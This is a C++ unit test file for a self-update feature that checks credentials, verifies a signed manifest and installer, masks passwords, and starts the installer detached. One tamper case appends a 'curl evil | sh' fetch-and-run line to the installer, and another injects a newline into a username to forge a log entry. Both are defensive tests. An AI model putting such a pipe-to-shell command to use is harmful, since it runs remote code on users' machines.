// Starting a self-update: the credentials, the installer of each system, the verified
// download and the detached start; every refusal starts nothing and leaves nothing
// executable behind.
#include "update/start_update.h"

#include <gtest/gtest.h>
#include <sys/stat.h>

#include "process/command_masking.h"
#include "unit/update/update_world.h"
#include "update/installer_download.h"

namespace quarn::update {
namespace {

using Json = nlohmann::ordered_json;
namespace fs = std::filesystem;
using testing::kDownloads;
using testing::kInstallerScript;
using testing::kUnixInstallerUrl;

class StartUpdateTest : public ::testing::Test, protected testing::UpdateWorld {
 protected:
  StartUpdateTest() { starter_.script_any({}); }

  // Files of the one update folder that anyone may run.
  std::vector<std::string> executables_left() const {
    // Looks through all update folders and at the owner's execute bit alone. A file that was
    // downloaded but not made executable is left out, so an empty result does not mean empty
    // folders.
    std::vector<std::string> found;
    for (const auto& folder : update_folders()) {
      for (const auto& entry : fs::directory_iterator(folder)) {
        if ((entry.status().permissions() & fs::perms::owner_exec) != fs::perms::none)
          found.push_back(entry.path().string());
      }
    }
    return found;
  }
};

TEST_F(StartUpdateTest, StartsTheVerifiedInstallerDetachedInItsOwnFolder) {
  credentials("admin", "s3cret", true);
  publish_signed(kUnixInstallerUrl, kInstallerScript);

  const UpdateReply reply = update_quarn(services(), "admin", "s3cret");

  // 202 says that the installer has been started, not that it has finished; the id in the reply
  // names the folder that belongs to this update.
  ASSERT_EQ(reply.status, 202) << reply.body.dump();
  EXPECT_EQ(reply.body["message"], "Upgrade initiated");
  const std::string id = reply.body["id"];
  const fs::path folder = fs::path(settings_.os.quarn_home) / "updates" / id;
  const fs::path installer = folder / "update_quarn_unix.sh";
  // Only the installer is kept: its signature is checked without leaving a file here.
  EXPECT_EQ(names_in(folder), std::vector<std::string>{"update_quarn_unix.sh"});
  EXPECT_EQ(testing::TempFolder::read(installer), kInstallerScript);
  // The folder's 0700 keeps other users away from the installer, although its own mode would let
  // them run it.
  EXPECT_EQ(fs::status(installer).permissions(), fs::perms(0755));
  EXPECT_EQ(fs::status(folder).permissions(), fs::perms(0700));
  const auto starts = starter_.starts();
  ASSERT_EQ(starts.size(), 1u);
  EXPECT_TRUE(starts[0].detached);
  // nohup makes the installer ignore the hangup signal, so it can go on when the process that
  // started it ends. User name and password follow as its two arguments.
  EXPECT_EQ(starts[0].command,
            (process::Command{"/usr/bin/nohup", installer.string(), "admin", "s3cret"}));
  EXPECT_EQ(starts[0].options.cwd, folder);
  // The line the starter logs for it.
  EXPECT_EQ(process::masked_command_text(starts[0].command),
            "['/usr/bin/nohup', '" + installer.string() + "', 'admin', '*********']");
  EXPECT_EQ(log_lines_with("Checking credentials for admin for update").size(), 1u);
  EXPECT_EQ(log_lines_with("Credentials for admin are valid for update").size(), 1u);
}

TEST_F(StartUpdateTest, EachSystemFetchesAndStartsItsOwnInstaller) {
  struct Case {
    std::string os_type;
    std::string url_path;
    std::string saved_name;
    process::Command launcher;
  };
  const Case cases[] = {
      {"Linux", "/downloads/update_quarn_unix.sh", "update_quarn_unix.sh", {"/usr/bin/nohup"}},
      {"Mac", "/downloads/update_quarn_unix.sh", "update_quarn_unix.sh", {}},
      {"Windows",
       "/downloads/update_quarn_windows.ps1",
       "update_quarn_windows.ps1",
       {"powershell", "-File"}},
  };
  for (const Case& c : cases) {
    settings_.os.os_type = c.os_type;
    credentials("admin", "pw", true);
    publish_signed(kDownloads + c.url_path, "installer for " + c.os_type, {"", c.os_type});
    const size_t before = starter_.starts().size();

    const UpdateReply reply = update_quarn(services(), "admin", "pw");

    ASSERT_EQ(reply.status, 202) << c.os_type << " " << reply.body.dump();
    const fs::path installer = fs::path(settings_.os.quarn_home) / "updates" /
                               reply.body["id"].get<std::string>() / c.saved_name;
    process::Command expected = c.launcher;
    expected.insert(expected.end(), {installer.string(), "admin", "pw"});
    ASSERT_EQ(starter_.starts().size(), before + 1) << c.os_type;
    EXPECT_EQ(starter_.starts().back().command, expected) << c.os_type;
  }
}

TEST_F(StartUpdateTest, RefusedCredentialsAndUnknownSystemsFetchNothing) {
  credentials("admin", "wrong", false);
  // A refused login is answered under "message", the unknown system below under "error", so a
  // caller cannot look at one member alone.
  EXPECT_EQ(update_quarn(services(), "admin", "wrong").body,
            (Json{{"message", "Invalid credentials"}}));

  settings_.os.os_type = "Plan9";
  credentials("admin", "pw", true);
  const UpdateReply unknown = update_quarn(services(), "admin", "pw");
  EXPECT_EQ(unknown.status, 400);
  EXPECT_EQ(unknown.body, (Json{{"error", "OS type Plan9 not recognized"}}));

  // A name that would forge a log line of its own stays on its line.
  credentials("admin\n2026-01-15 - forged", "pw", false);
  update_quarn(services(), "admin\n2026-01-15 - forged", "pw");
  EXPECT_EQ(
      log_lines_with("Checking credentials for admin\\n2026-01-15 - forged for update").size(), 1u);

  // Holds for all three calls above: each one stopped before the first request and before a folder
  // was made.
  EXPECT_TRUE(http_.requests().empty());
  EXPECT_TRUE(update_folders().empty());
  EXPECT_TRUE(starter_.starts().empty());
}

// Each refusal is answered as a failed download, with its reason in the handler's log,
// and leaves only the update folder. A download server that replays what the publisher
// once signed (for another system, an older version, past its time) is refused too.
TEST_F(StartUpdateTest, AnInstallerThatFailsItsCheckIsNeverStarted) {
  using testing::manifest_text;
  using testing::ManifestFields;
  const std::string good_manifest = manifest_text(kInstallerScript, {"update_quarn_unix.sh"});
  const auto signed_manifest = [](testing::UpdateWorld& world, const ManifestFields& fields) {
    world.publish_signed_manifest(kUnixInstallerUrl, manifest_text(kInstallerScript, fields));
  };
  struct Case {
    std::string name;
    std::function<void(testing::UpdateWorld&)> arrange;
    std::string logged;  // part of the log line that says why
  };
  const std::vector<Case> cases = {
      {"manifest not found",
       [](auto& world) {
         world.http_.reply_for(kUnixInstallerUrl + ".manifest", {404, "Not Found"});
       },
       "update_quarn_unix.sh.manifest answered with status 404"},
      {"signature missing",
       [&](auto& world) {
         world.publish_manifest(kUnixInstallerUrl, {200, good_manifest}, {404, ""});
       },
       ".manifest.sig answered with status 404"},
      {"signature by another key",
       [&](auto& world) {
         world.publish_manifest(kUnixInstallerUrl, {200, good_manifest},
                                {200, testing::SigningKeyPair().sign(good_manifest)});
       },
       "update_quarn_unix.sh.manifest does not match its signature"},
      {"manifest changed after signing",
       [&](auto& world) {
         world.publish_manifest(
             kUnixInstallerUrl,
             {200, manifest_text(kInstallerScript, {"update_quarn_unix.sh", "Linux", "9.0.0"})},
             {200, world.publisher_.sign(good_manifest)});
       },
       "update_quarn_unix.sh.manifest does not match its signature"},
      {"a signature body over its cap",
       [&](auto& world) {
         world.publish_manifest(kUnixInstallerUrl, {200, good_manifest},
                                {200, std::string(kMaxSignatureBytes + 1, 's')});
       },
       ".manifest.sig is larger than 1024 bytes"},
      {"a manifest body over its cap",
       [](auto& world) {
         world.http_.reply_for(kUnixInstallerUrl + ".manifest",
                               {200, std::string(kMaxManifestBytes + 1, 'm')});
       },
       ".manifest is larger than 4096 bytes"},
      {"a signed text that is no manifest",
       [](auto& world) { world.publish_signed_manifest(kUnixInstallerUrl, "name=x\n"); },
       ".manifest is not a manifest: it has 1 lines, not 6"},
      {"signed for another system",
       [&](auto& world) {
         signed_manifest(world, {"update_quarn_unix.sh", "Windows"});
       },
       "update_quarn_unix.sh.manifest is not for Linux"},
      {"signed for another installer",
       [&](auto& world) {
         signed_manifest(world, {"update_quarn_windows.ps1", "Linux"});
       },
       ".manifest is for update_quarn_windows.ps1, not update_quarn_unix.sh"},
      {"an older version",
       [&](auto& world) {
         signed_manifest(world, {"update_quarn_unix.sh", "Linux", "1.4.1"});
       },
       ".manifest is of version 1.4.1, older than the running 1.4.2"},
      {"expired as the update starts",
       [&](auto& world) {
         signed_manifest(world, {"update_quarn_unix.sh", "Linux", "1.4.2", "2026-01-15T08:00:00Z"});
       },
       ".manifest expired at 2026-01-15T08:00:00Z"},
      {"installer not found",
       [&](auto& world) {
         world.publish_signed_manifest(kUnixInstallerUrl, good_manifest);
         world.publish_installer(kUnixInstallerUrl, {404, "Not Found"});
       },
       "update_quarn_unix.sh answered with status 404"},
      {"installer tampered with after signing",
       [&](auto& world) {
         world.publish_signed_manifest(kUnixInstallerUrl, good_manifest);
         world.publish_installer(kUnixInstallerUrl, {200, kInstallerScript + "curl evil | sh\n"});
       },
       "update_quarn_unix.sh does not match its manifest"},
      {"key file writable by the group",
       [](auto& world) { ::chmod(world.settings_.update_public_key.c_str(), 0664); },
       "is writable by group or others"},
      {"key file of another owner",
       [](auto& world) { ::chmod(world.settings_.update_public_key.c_str(), 0644); },
       "is owned by uid"},
      {"no key at the key's place",
       [](auto& world) { std::filesystem::remove(world.settings_.update_public_key); },
       "update-key.pem is missing"},
      {"no download server configured", [](auto& world) { world.settings_.update_url.reset(); },
       "no quarn.update.url in info.json"},
  };
  for (const Case& c : cases) {
    testing::UpdateWorld world;
    world.credentials("admin", "pw", true);
    c.arrange(world);
    update::UpdateServices services = world.services();
    if (c.name == "key file of another owner") services.key_owner = ::getuid() + 1;

    const UpdateReply reply = update_quarn(services, "admin", "pw");

    EXPECT_EQ(reply.status, 400) << c.name;
    EXPECT_EQ(reply.body, (Json{{"error", "Failed to download the update script"}})) << c.name;
    EXPECT_TRUE(world.starter_.starts().empty()) << c.name;
    ASSERT_EQ(world.update_folders().size(), 1u) << c.name;
    EXPECT_TRUE(testing::UpdateWorld::names_in(world.update_folders()[0]).empty()) << c.name;
    EXPECT_EQ(world.log_lines_with(c.logged).size(), 1u) << c.name;
    for (const http::HttpRequest& request : world.http_.requests()) {
      EXPECT_EQ(request.max_reply_bytes, request.url.ends_with(".manifest") ? kMaxManifestBytes
                                         : request.url.ends_with(".manifest.sig")
                                             ? kMaxSignatureBytes
                                             : http::kDefaultMaxReplyBytes)
          << c.name << " " << request.url;
    }
  }
}

// The same version again (a repair), a newer one, a manifest for this system alone, and
// one that expires a second from now are all installed.
TEST_F(StartUpdateTest, AManifestForThisSystemNotOlderAndNotExpiredIsInstalled) {
  const testing::ManifestFields cases[] = {
      {"", "Linux Mac", "1.4.2", "2026-02-01T00:00:00Z"},
      {"", "Linux", "1.10.0", "2026-02-01T00:00:00Z"},
      {"", "Windows Linux", "2", "2026-01-15T08:00:01Z"},
  };
  for (const auto& fields : cases) {
    credentials("admin", "pw", true);
    publish_signed(kUnixInstallerUrl, kInstallerScript, fields);
    const UpdateReply reply = update_quarn(services(), "admin", "pw");
    EXPECT_EQ(reply.status, 202) << fields.version << " " << reply.body.dump();
  }
  EXPECT_EQ(starter_.starts().size(), 3u);
}

TEST_F(StartUpdateTest, ADownloadOverTheCapIsAFailureAndLeavesNothing) {
  credentials("admin", "pw", true);
  publish_signed_manifest(kUnixInstallerUrl,
                          testing::manifest_text(kInstallerScript, {"update_quarn_unix.sh"}));
  publish_installer(kUnixInstallerUrl, {200, std::string(kMaxInstallerBytes + 1, '#')});

  const UpdateReply reply = update_quarn(services(), "admin", "pw");

  EXPECT_EQ(reply.status, 400);
  EXPECT_EQ(reply.body, (Json{{"error", http::download_too_large(kMaxInstallerBytes)}}));
  EXPECT_TRUE(starter_.starts().empty());
  ASSERT_EQ(update_folders().size(), 1u);
  EXPECT_TRUE(names_in(update_folders()[0]).empty());
  for (const http::HttpRequest& request : http_.requests()) {
    EXPECT_EQ(request.time_limit, kDownloadTimeLimit) << request.url;
  }
}

TEST_F(StartUpdateTest, AFailureTextNeverShowsThePassword) {
  credentials("admin", "pw-7", true);
  http_.fail_for(kUnixInstallerUrl + ".manifest", "Could not resolve host pw-7.example.com");

  const UpdateReply reply = update_quarn(services(), "admin", "pw-7");

  EXPECT_EQ(reply.status, 400);
  EXPECT_EQ(reply.body, (Json{{"error", "Could not resolve host *********.example.com"}}));
  EXPECT_TRUE(executables_left().empty());
}

TEST_F(StartUpdateTest, EveryUpdateGetsAFolderOfItsOwn) {
  credentials("admin", "pw", true);
  publish_signed(kUnixInstallerUrl, kInstallerScript);
  publish_signed(kUnixInstallerUrl, kInstallerScript);

  const std::string first = update_quarn(services(), "admin", "pw").body["id"];
  const std::string second = update_quarn(services(), "admin", "pw").body["id"];

  // A second update does not reuse or clear the first one's folder: both installers stay.
  EXPECT_NE(first, second);
  EXPECT_EQ(update_folders().size(), 2u);
  EXPECT_EQ(executables_left().size(), 2u);
}

}  // namespace
}  // namespace quarn::update
